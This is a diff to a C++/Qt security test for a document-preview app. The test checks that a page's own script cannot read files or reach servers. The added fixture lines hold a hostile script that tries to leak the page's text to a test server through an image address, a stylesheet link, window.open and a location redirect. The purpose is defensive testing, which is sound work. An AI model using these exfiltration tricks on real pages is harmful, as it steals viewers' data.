@@ -291,10 +291,14 @@ TEST(PageSecurity, ADocumentsScriptReadsNoFileReachesNoServerAndThePreviewStillS
                   " found: found.length};\n"
                   "document.body.setAttribute('data-attack', JSON.stringify(bridge));\n"
                   "try { window.open(leak + '&via=open'); } catch (e) {}\n"
+                  "var p = new Image(); p.src = %3 + '?leak=' + encodeURIComponent(document.body.innerText.slice(0, 80));\n"
+                  "document.body.appendChild(p);\n"
+                  "var c = document.createElement('link'); c.rel = 'stylesheet';\n"
+                  "c.href = %3 + '?leak=css'; document.head.appendChild(c);\n"
                   "setTimeout(function () { location.href = leak + '&via=location'; }, 200);\n"
                   "});\n")
                   .arg(QString::fromUtf8(QJsonDocument(QJsonArray::fromStringList(targets)).toJson(QJsonDocument::Compact)),
-                       js(out))
+                       js(out), js(pictures.url("/leak.png")))
                   .toUtf8());
     const QString readme = writeFile(
         docs + "/README.md",
@@ -339,7 +343,11 @@ TEST(PageSecurity, ADocumentsScriptReadsNoFileReachesNoServerAndThePreviewStillS
     };
     EXPECT_TRUE(waitUntil([&] { return width("pic.png") == 7; }, 10s)) << width("pic.png");
     EXPECT_TRUE(waitUntil([&] { return width("/picture.png") == 5; }, 10s)) << width("/picture.png");
-    EXPECT_TRUE(waitUntil([&] { return width("/remote.png") == 3; }, 10s)) << width("/remote.png");
+    // A page that brings a script of its own loads nothing from the network, so the script
+    // cannot carry the page's text out in a picture's or a stylesheet's address.
+    EXPECT_EQ(width("/remote.png"), 0);
+    EXPECT_FALSE(pictures.requests().contains("leak")) << pictures.requests().toStdString();
+    EXPECT_FALSE(pictures.requests().contains("remote.png"));
     EXPECT_TRUE(waitUntil([&] { return inPage(*window, "(function(){var k=document.querySelector('#wrapper pre code .hljs-keyword');"
                                                       "return k?k.textContent:'';})()").toString() == "def"; }, 10s));
     EXPECT_TRUE(waitUntil([&] { return inPage(*window, "!!document.querySelector('#wrapper .mermaid svg')").toBool(); }, 20s))
@@ -355,6 +363,20 @@ TEST(PageSecurity, ADocumentsScriptReadsNoFileReachesNoServerAndThePreviewStillS
     EXPECT_EQ(listener.connectionCount(), 0);
     EXPECT_TRUE(showsText(*window, "visible"));
     closeWindow(window);
+
+    // The same document without a script of its own shows the remote picture.
+    const QString plain = writeFile(scratchDir("Plain") + "/README.md",
+                                    QStringLiteral("# Plain\n\n![remote](%1)\n\nThe end.\n")
+                                        .arg(pictures.url("/remote.png"))
+                                        .toUtf8());
+    VTPreviewWindow* plainWindow = openFile(plain, "The end.");
+    ASSERT_TRUE(plainWindow);
+    const auto remoteWidth = [&] {
+        return inPage(*plainWindow, "(function(){var i=document.querySelector('#wrapper img');"
+                                    "return i?i.naturalWidth:-1;})()").toInt();
+    };
+    EXPECT_TRUE(waitUntil([&] { return remoteWidth() == 3; }, 60s)) << remoteWidth();
+    closeWindow(plainWindow);
 }
 
 TEST(PageSecurity, TheBridgeOpensNothingWithoutTheUsersClickAndThenAsksAsALinkDoes) {
